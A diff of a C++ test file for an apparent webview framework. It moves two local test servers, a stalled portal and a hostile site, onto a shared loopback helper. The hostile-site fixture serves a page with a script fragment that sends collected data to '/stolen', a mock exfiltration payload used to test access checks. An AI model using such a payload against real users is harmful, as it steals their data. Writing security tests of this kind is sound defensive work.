@@ -18,6 +18,7 @@
 #include <nlohmann/json.hpp>
 
 #include "harness/child_process.hpp"
+#include "support/loopback_server.hpp"
 #include "support/temp_dir.hpp"
 
 namespace morvane::testing {
@@ -246,23 +247,15 @@ TEST_F(WindowTest, FrameworkCommandsPassTheAccessCheckOrAreRefusedWithItsTexts) 
 class StalledPortal {
  public:
   StalledPortal() {
-    server_.Get(".*", [](const httplib::Request&, httplib::Response& res) {
+    server_.routes().Get(".*", [](const httplib::Request&, httplib::Response& res) {
       res.set_content("<html><body>maintenance</body></html>", "text/html");
     });
-    port_ = server_.bind_to_any_port("127.0.0.1");
-    thread_ = std::thread([this] { server_.listen_after_bind(); });
-    while (!server_.is_running()) std::this_thread::sleep_for(10ms);
+    server_.start();
   }
-  ~StalledPortal() {
-    server_.stop();
-    thread_.join();
-  }
-  std::string origin() const { return "http://127.0.0.1:" + std::to_string(port_); }
+  std::string origin() const { return server_.origin(); }
 
  private:
-  httplib::Server server_;
-  std::thread thread_;
-  int port_ = 0;
+  morvane::testing::LoopbackServer server_;
 };
 
 TEST_F(WindowTest, LogEventsReachListenersUntilTheyUnlisten) {
@@ -600,17 +593,11 @@ class HostileSite {
           ".then(c => fetch('/stolen?c=' + encodeURIComponent(JSON.stringify(c))));</script></body></html>",
           "text/html");
     };
-    server_.Get(".*", page);
-    server_.Post(".*", page);
-    port_ = server_.bind_to_any_port("127.0.0.1");
-    thread_ = std::thread([this] { server_.listen_after_bind(); });
-    while (!server_.is_running()) std::this_thread::sleep_for(10ms);
+    server_.routes().Get(".*", page);
+    server_.routes().Post(".*", page);
+    server_.start();
   }
-  ~HostileSite() {
-    server_.stop();
-    thread_.join();
-  }
-  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
+  std::string url(const std::string& path) const { return server_.origin() + path; }
   std::vector<std::string> requests() const {
     std::lock_guard guard(lock_);
     return requests_;
@@ -621,11 +608,9 @@ class HostileSite {
     std::lock_guard guard(lock_);
     requests_.push_back(req.method + " " + req.path);
   }
-  httplib::Server server_;
-  std::thread thread_;
-  int port_ = 0;
   mutable std::mutex lock_;
   std::vector<std::string> requests_;
+  morvane::testing::LoopbackServer server_;  // last: it stops before what its handlers use goes away
 };
 
 const json CLERK = {{"username", "clerk"}, {"password", "secret-1"}};
